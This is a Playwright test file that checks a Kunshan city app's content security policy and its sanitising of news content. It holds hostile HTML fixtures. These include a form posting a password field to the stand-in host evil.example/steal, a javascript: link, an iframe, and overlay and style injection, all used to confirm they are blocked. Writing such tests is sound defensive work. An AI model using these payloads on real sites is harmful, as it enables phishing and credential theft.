import { expect, test, type Page } from '@playwright/test'
import { expectTop, navigate, seedSignIn, shot, topPage, watchCsp } from './helpers'

// Near the centre of Kunshan: the stand-in's reverse geocoding answers 320583.
test.use({ geolocation: { latitude: 31.385, longitude: 120.975 }, permissions: ['geolocation'] })

/**
 * getAttribute waits for the meta element, so a page without a policy fails with a timeout.
 */
const policyOf = (page: Page, selector = 'head') =>
  page.locator(`${selector} meta[http-equiv="Content-Security-Policy"]`).getAttribute('content')

test.describe('content security policy', () => {
  test('the app, the home map and a news page work under the policy', async ({ page, context, request }) => {
    const violations = await watchCsp(page)
    const posted: string[] = []
    await context.route('https://evil.example/**', (route) => {
      posted.push(route.request().url())
      return route.fulfill({ body: '' })
    })
    await seedSignIn(page, request)
    await page.goto('/')
    await expectTop(page, 'pages/home/home')

    const app = await policyOf(page)
    expect(app).toContain("form-action 'none'")
    expect(app).toContain("object-src 'none'")
    // Scripts: the app's own (and its WebAssembly) and the place chooser's map script.
    // The page's own first script is allowed by its hash alone.
    expect(app).toMatch(/script-src 'self' 'sha256-[A-Za-z0-9+/]+=*' 'wasm-unsafe-eval' http:\/\/127\.0\.0\.1:\d+ https:\/\/\*\.amap\.com https:\/\/\*\.autonavi\.com;/)
    const map = page.frameLocator('.home-map-frame')
    await expect(map.locator('.marker-floor')).toHaveCount(6)
    await expect(map.locator('#district')).toHaveText('江苏省-苏州市-昆山市')
    await expect(map.locator('meta[http-equiv="Content-Security-Policy"]')).toHaveAttribute('content', /worker-src blob:/)

    await navigate(page, 'navigateTo', 'pages/news/detail', { id: 101 })
    await expectTop(page, 'pages/news/detail')
    const body = topPage(page).locator('.news-detail-content')
    await expect(body.locator('td').first()).toHaveText('第一年')
    await shot(page, 'csp-news')

    expect(violations).toEqual([])

    // The policy itself refuses a form that posts elsewhere (the browser shows its error page instead).
    await page.evaluate(() => {
      const form = document.createElement('form')
      form.action = 'https://evil.example/steal'
      form.method = 'post'
      document.body.appendChild(form)
      form.submit()
    })
    await expect.poll(() => violations.some((v) => v.includes('form-action'))).toBe(true)
    expect(posted).toEqual([])
  })

  test('a hostile news body neither restyles the app, posts a form nor leaves the app', async ({ page, context, request }) => {
    const violations = await watchCsp(page)
    const hostile = [
      '<style>.page-host{display:none!important}body{background:#f00}</style>',
      '<div style="position:fixed;top:0;left:0;right:0;bottom:0;z-index:9999;background:#f00">覆盖层</div>',
      '<form action="https://evil.example/steal" method="post"><input name="pwd" value="123"><button type="submit">提交表单</button></form>',
      '<img src="/mobile/static/images/diqiu.png" usemap="#m" width="200" height="100"><map name="m"><area href="https://evil.example/" shape="rect" coords="0,0,200,100"></map>',
      '<p><a href="javascript:document.title=\'hacked\'">脚本链接</a> <a href="#/pages/login/login">应用内链接</a> <a href="https://www.ks.gov.cn/rc">官网</a></p>',
      '<iframe src="https://evil.example/"></iframe>',
    ].join('')
    await page.route(/\/app\/news\/info\/101(\?|$)/, (route) =>
      route.fulfill({ json: { code: 0, msg: 'success', data: { id: 101, title: '恶意正文', origin: '来源', newsType: 1, content: hostile } } }),
    )
    // The system browser of the web build is a new tab; answer it here rather than going out.
    await context.route('https://www.ks.gov.cn/**', (route) => route.fulfill({ contentType: 'text/html', body: '<title>官网</title>' }))
    await seedSignIn(page, request)
    await page.goto('/#/pages/news/detail?id=101')
    await expectTop(page, 'pages/news/detail')
    const screen = topPage(page)
    const body = screen.locator('.news-detail-content')
    await expect(body).toContainText('覆盖层')

    await expect(body.locator('style, [style], form, input, button, map, area, iframe, [usemap]')).toHaveCount(0)
    await expect(screen).toBeVisible()
    expect(await page.evaluate(() => getComputedStyle(document.body).backgroundColor)).not.toBe('rgb(255, 0, 0)')
    await shot(page, 'csp-hostile-news')

    const url = page.url()
    await body.getByText('脚本链接').click()
    await body.getByText('应用内链接').click()
    await body.locator('img').click()
    expect(page.url()).toBe(url)
    expect(await page.title()).not.toBe('hacked')
    await expectTop(page, 'pages/news/detail')

    // A web link goes to the system browser; the app stays where it was.
    const [tab] = await Promise.all([context.waitForEvent('page'), body.getByText('官网').click()])
    await expect(tab).toHaveURL('https://www.ks.gov.cn/rc')
    expect(page.url()).toBe(url)
    await expectTop(page, 'pages/news/detail')
    expect(violations).toEqual([])
  })
})
